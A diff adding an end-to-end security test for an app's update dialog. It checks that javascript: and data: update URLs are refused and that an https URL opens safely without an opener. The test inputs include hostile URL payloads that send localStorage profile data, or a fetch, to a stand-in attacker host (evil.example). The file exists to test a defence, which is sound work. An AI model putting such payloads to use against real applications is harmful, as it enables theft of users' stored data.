@@ -1,0 +1,98 @@
+import assert from 'node:assert/strict';
+import { after, before, beforeEach, describe, test } from 'node:test';
+
+import type { Page, Request } from 'playwright-core';
+
+import { devPost, signIn, waitFor } from '../support/flows';
+import { type Harness, startHarness } from '../support/harness';
+
+const TEL = '13800138000';
+const EVIL = 'https://evil.example';
+
+declare global {
+  interface Window {
+    __kivoRan?: number;
+  }
+}
+
+/** Answers every request to the hostile host (so nothing waits on the network) and keeps the list. */
+async function watchEvil(page: Page): Promise<Request[]> {
+  const seen: Request[] = [];
+  await page.context().route(`${EVIL}/**`, (route) => {
+    seen.push(route.request());
+    return route.fulfill({ status: 200, contentType: 'text/html', body: '<h1>evil</h1>' });
+  });
+  return seen;
+}
+
+async function settingsPage(h: Harness, page: Page): Promise<void> {
+  await signIn(h, page, TEL);
+  await page.getByRole('tab', { name: '我的' }).click();
+  await page.getByTestId('my-settings').click();
+  await page.getByTestId('page-/setting').waitFor();
+  await waitFor(async () => (await page.getByTestId('setting-version-text').innerText()) !== '');
+}
+
+/** Offers `url` as the newer release and presses "立即更新". */
+async function updateTo(page: Page, h: Harness, url: string): Promise<void> {
+  await devPost(h, 'appupdate', { Version: '9.9.9', Url: url });
+  await page.getByTestId('setting-version').click();
+  await page.getByTestId('upgrade-dialog').waitFor();
+  await page.getByText('立即更新').click();
+}
+
+describe('what arrives from outside the app', () => {
+  let h: Harness;
+  before(async () => {
+    h = await startHarness();
+  });
+  after(() => h.close());
+  beforeEach(() => devPost(h, 'reset', {}));
+
+  test('an update offer with a javascript: or data: address runs nothing and the settings page stays', async () => {
+    const page = await h.open('/');
+    const evil = await watchEvil(page);
+    const popups: string[] = [];
+    page.context().on('page', (p) => popups.push(p.url()));
+    await settingsPage(h, page);
+    const addresses = [
+      `javascript:window.__kivoRan=1;fetch('${EVIL}/steal?'+encodeURIComponent(localStorage.getItem('profile')))`,
+      ' JavaScript:window.__kivoRan=2',
+      `data:text/html,<script>opener.__kivoRan=3;fetch('${EVIL}/data')</script>`,
+    ];
+    for (const url of addresses) {
+      await updateTo(page, h, url);
+      await page.waitForTimeout(300);
+      assert.equal(await page.evaluate(() => window.__kivoRan), undefined, url);
+      assert.deepEqual(
+        evil.map((r) => r.url()),
+        [],
+      );
+      assert.equal(new URL(page.url()).pathname, '/setting');
+      await page.getByTestId('toast').filter({ hasText: '地址不安全，已拒绝打开' }).first().waitFor();
+      await page.getByTestId('page-/setting').waitFor();
+      await page.getByTestId('upgrade-dialog').waitFor({ state: 'detached' });
+    }
+    await h.shot(page, 'outside-update-refused');
+    assert.deepEqual(popups, []);
+    assert.deepEqual(h.errors(page), []);
+  });
+
+  test('an update offer with an https: address opens it in a new window; the app stays', async () => {
+    const page = await h.open('/');
+    await page.context().route('https://downloads.example/**', (route) =>
+      // Served as text, so the new window shows it instead of downloading it.
+      route.fulfill({ status: 200, contentType: 'text/plain', body: 'apk' }),
+    );
+    await settingsPage(h, page);
+    const opened = page.context().waitForEvent('page');
+    await updateTo(page, h, 'https://downloads.example/kivo-9.9.9.apk');
+    const popup = await opened;
+    await popup.waitForURL('https://downloads.example/kivo-9.9.9.apk');
+    // The new window cannot reach back into the app.
+    assert.equal(await popup.evaluate(() => window.opener), null);
+    assert.equal(new URL(page.url()).pathname, '/setting');
+    await page.getByTestId('page-/setting').waitFor();
+    assert.deepEqual(h.errors(page), []);
+  });
+});
